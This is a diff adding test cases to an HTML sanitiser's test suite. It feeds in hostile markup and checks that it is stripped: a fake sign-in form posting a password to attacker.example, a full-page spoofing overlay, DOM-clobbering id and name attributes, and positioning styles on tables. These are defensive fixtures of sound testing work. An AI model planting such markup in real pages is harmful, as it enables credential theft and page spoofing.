@@ -99,6 +99,33 @@ describe('links', () => {
     expect(word?.hasAttribute('href')).toBe(false)
   })
 
+  it.each([
+    [
+      'a password-catching form',
+      '<form action="https://attacker.example/steal" method="post"><fieldset><legend>Sign in again</legend>' +
+        '<input type="password" name="password"><select><option>a</option></select><textarea>t</textarea>' +
+        '<button type="submit">Go</button></fieldset></form><p>After</p>',
+      'Sign in againatGo<p>After</p>',
+    ],
+    [
+      'a full-page overlay',
+      '<div style="position: fixed; inset: 0; z-index: 9999; background: white"><p style="color: red">Fake</p></div>',
+      '<div><p>Fake</p></div>',
+    ],
+    ['ids and names that would become globals', '<a id="pwned" href="/x">x</a><img name="cookie" src="/a.jpg" alt="A">', '<a href="/x">x</a><img src="/a.jpg" alt="A">'],
+    [
+      'styles beside the widths of tables and columns',
+      '<table style="width: 390px; position: fixed"><colgroup><col style="WIDTH:120px"><col style="width: 50vw"><col style="min-width: 25px; top: 0">' +
+        '</colgroup><tbody><tr><td style="width: 100px">c</td></tr></tbody></table>',
+      '<table style="width: 390px;"><colgroup><col style="WIDTH:120px"><col><col style="min-width: 25px;"></colgroup>' +
+        '<tbody><tr><td>c</td></tr></tbody></table>',
+    ],
+  ])('drops %s', async (_case, html, expected) => {
+    const clean = await sanitizeHtml(html)
+    expect(clean).toBe(expected)
+    expect(await sanitizeHtml(clean)).toBe(clean)
+  })
+
   it('keeps ordinary formatting', async () => {
     const html =
       '<h2>Title</h2><p><strong>b</strong> <em>i</em> <a href="/recipes">r</a></p><ul><li>one</li></ul>' +
